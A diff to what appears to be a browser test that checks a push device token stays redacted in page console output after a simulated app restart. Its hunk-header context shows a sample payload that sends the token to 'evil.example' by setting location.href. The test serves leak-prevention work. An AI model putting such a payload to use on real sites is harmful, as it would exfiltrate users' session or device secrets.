@@ -294,11 +294,15 @@ location.href = "https://evil.example/collect/" + "${token}";`,
     await t.sim.kill();
     t.sim.reopen();
     await loaded(t.sim, "/anmelden");
-    await evaluate(t.sim, "console.log('cookies: ' + document.cookie)");
-    const line = await eventually("the page's line", () =>
-      t.lines.find((l) => l.startsWith("cookies: ")),
+    // The value alone, with no cookie name before it: only the phone's knowledge finds it.
+    await evaluate(
+      t.sim,
+      "console.log('seen ' + document.cookie.split('X-FCM-Device-Token=')[1].split(';')[0])",
     );
-    expect(line).toContain("X-FCM-Device-Token=[redacted]");
+    const line = await eventually("the page's line", () =>
+      t.lines.find((l) => l.startsWith("seen ")),
+    );
+    expect(line).toBe("seen [redacted]");
     expect(t.lines.join("\n")).not.toContain(token);
     t.sim.setPushService("available");
   });
